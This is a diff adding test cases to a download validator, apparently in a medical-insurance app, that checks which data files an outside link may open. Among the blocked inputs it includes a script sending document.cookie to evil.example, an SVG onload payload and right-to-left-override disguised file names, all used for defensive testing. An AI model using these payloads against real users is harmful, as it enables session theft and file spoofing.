@@ -21,6 +21,14 @@ const download = (flpath: string, filename = '医保报销.apk', type = 'file') 
   `/pages/staticPage/pageDowFile?flpath=${encodeURIComponent(flpath)}&filename=${encodeURIComponent(filename)}&type=${type}`
 const base64File = (mimeType: string, content = 'JVBERi0xLjQK') =>
   download(`data:${mimeType};base64,${content}`, 'report.pdf', 'base64')
+/** A data file of a type, under a name, holding bytes given as a binary string. */
+const dataFile = (mimeType: string, filename: string, bytes: string) =>
+  download(`data:${mimeType};base64,${btoa(bytes)}`, filename, 'base64')
+const PDF = '%PDF-1.7\n'
+const PNG = '\x89PNG\r\n\x1a\n\0\0\0\rIHDR'
+const JPEG = '\xff\xd8\xff\xe0\0\x10JFIF'
+const ZIP = 'PK\x03\x04\x14\0\0\0'
+const PAGE = '<script>fetch("https://evil.example/?c="+document.cookie)</script>'
 
 beforeEach(() => {
   vi.spyOn(devices.webView, 'baseAddress').mockReturnValue(app)
@@ -75,9 +83,30 @@ describe('what a link from outside may open', () => {
     ['a file saved as ".."', download('/web/a.apk', '..'), null, null],
     ['a file saved under a Windows path', download('/web/a.apk', 'a\\b.apk'), null, null],
     ['a file name with a control character', download('/web/a.apk', 'a\nb.apk'), null, null],
-    ['a PDF data file', base64File('application/pdf'), 'page', 'page'],
-    ['a PNG data file', base64File('image/png'), 'page', 'page'],
-    ['a text data file', base64File('text/plain'), 'page', 'page'],
+    ['a PDF data file', dataFile('application/pdf', '检查报告.pdf', PDF), 'page', 'page'],
+    ['a PNG data file', dataFile('image/png', '化验单.png', PNG), 'page', 'page'],
+    ['a JPEG data file named .JPEG', dataFile('image/jpeg', 'a.JPEG', JPEG), 'page', 'page'],
+    ['a GIF data file', dataFile('image/gif', 'a.gif', 'GIF89a\x01\0\x01\0'), 'page', 'page'],
+    ['a WebP data file', dataFile('image/webp', 'a.webp', 'RIFF\x24\0\0\0WEBPVP8 '), 'page', 'page'],
+    ['a text data file', dataFile('text/plain', '说明.txt', 'Please fast before the test.'), 'page', 'page'],
+    [
+      'a Word data file',
+      dataFile('application/vnd.openxmlformats-officedocument.wordprocessingml.document', '须知.docx', ZIP),
+      'page',
+      'page',
+    ],
+    ['a data file named without extension', dataFile('application/pdf', '体检报告', PDF), 'page', 'page'],
+    ['an Android package', dataFile('application/vnd.android.package-archive', '医保报销.apk', ZIP), null, null],
+    ['a Windows program', dataFile('application/x-msdownload', 'setup.exe', 'MZ\x90\0\x03\0'), null, null],
+    ['a page declared as bytes', dataFile('application/octet-stream', '报告.html', PAGE), null, null],
+    ['a page declared as text', dataFile('text/plain', '报告.html', PAGE), null, null],
+    ['an SVG with a handler declared PNG', dataFile('image/png', 'a.svg', '<svg onload="alert(1)"/>'), null, null],
+    ['an SVG declared PNG under a PNG name', dataFile('image/png', 'a.png', '<svg onload="alert(1)"/>'), null, null],
+    ['a page of no type', dataFile('', '报告.html', PAGE), null, null],
+    ['a name with a right-to-left override', dataFile('image/png', 'report\u202Egnp.apk', PNG), null, null],
+    ['a fitting name with a right-to-left override', dataFile('image/png', 'scan\u202Egnp.png', PNG), null, null],
+    ['a PDF whose bytes are a program', dataFile('application/pdf', 'a.pdf', 'MZ\x90\0\x03\0'), null, null],
+    ['a text file holding a program', dataFile('text/plain', 'a.txt', 'MZ\x90\0\x03\0'), null, null],
     ['an HTML data file', base64File('text/html'), null, null],
     ['an HTML data file in capitals with a charset', base64File('TEXT/HTML;charset=utf-8'), null, null],
     ['an XHTML data file', base64File('application/xhtml+xml'), null, null],
